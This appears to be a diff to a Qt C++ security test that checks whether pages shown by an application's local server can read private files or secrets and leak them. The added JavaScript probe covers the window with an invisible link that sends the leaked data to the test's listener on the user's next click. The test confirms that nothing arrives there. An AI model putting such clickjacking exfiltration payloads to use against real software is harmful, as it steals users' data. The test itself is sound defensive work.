@@ -5,7 +5,9 @@
 // a script item) try to read the other document's database, their own
 // database, the private text and the secret, as files and through the local
 // server (whose port a page would find by trying ports: here the test hands
-// it over, with the identity the document's served pages carry), and try to send what they read to a listener of the test. Each
+// it over, with the identity the document's served pages carry), and try to
+// send what they read to a listener of the test, the window's page also
+// through a link its script points there for the user's next click. Each
 // page says what it got by its colour or its title: its own media file, also
 // through the server, and nothing else; nothing arrives at the listener.
 
@@ -142,7 +144,16 @@ private slots:
                               pagereadsprogramProbe(folderName, outside, listener.serverPort(), colour));
         pagereadsprogramWrite(folder + QStringLiteral("/swf/user_swf/sonda/okno.html"),
                               pagereadsprogramProbe(folderName, outside, listener.serverPort(),
-                                                    "document.title = 'OKNO ' + word;"));
+                                                    "document.title = 'OKNO ' + word;"
+                                                    // Then a link over the whole window that the
+                                                    // script points at the listener, for the
+                                                    // user's next click anywhere.
+                                                    "var c = document.createElement('a');"
+                                                    "c.href = out + 'klik?d=' + encodeURIComponent(own + leaked);"
+                                                    "c.setAttribute('style', 'position:fixed;left:0;top:0;"
+                                                    "width:100%;height:100%;display:block;z-index:99');"
+                                                    "c.onclick = function () { document.title = 'OKNO KLIK'; };"
+                                                    "document.body.appendChild(c);"));
         // The exercise's page, served by the local server, names its port.
         pagereadsprogramWrite(folder + QStringLiteral("/swf/exc1/tmpl16.html"),
                               "<html><head><script>document.title = 'PORT ' + location.port + ' '"
@@ -229,6 +240,12 @@ private slots:
         }
         QVERIFY2(browser, "the page of q.openWebFile did not finish");
         QCOMPARE(x.windowTitle(browser), QStringLiteral("OKNO CISTO"));
+        // The second press, in the window: it reaches the page, and its link,
+        // which the script wrote, takes nothing anywhere.
+        const QPoint middle = x.windowPosition(browser) + QPoint(x.windowSize(browser).width() / 2,
+                                                                 x.windowSize(browser).height() / 2);
+        QVERIFY(pagereadsprogramClick(x, middle));
+        QVERIFY2(x.waitForWindow(QStringLiteral("OKNO KLIK"), 20000), "the click did not reach the page");
         QVERIFY(x.requestClose(browser));
         QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("OKNO")));
 
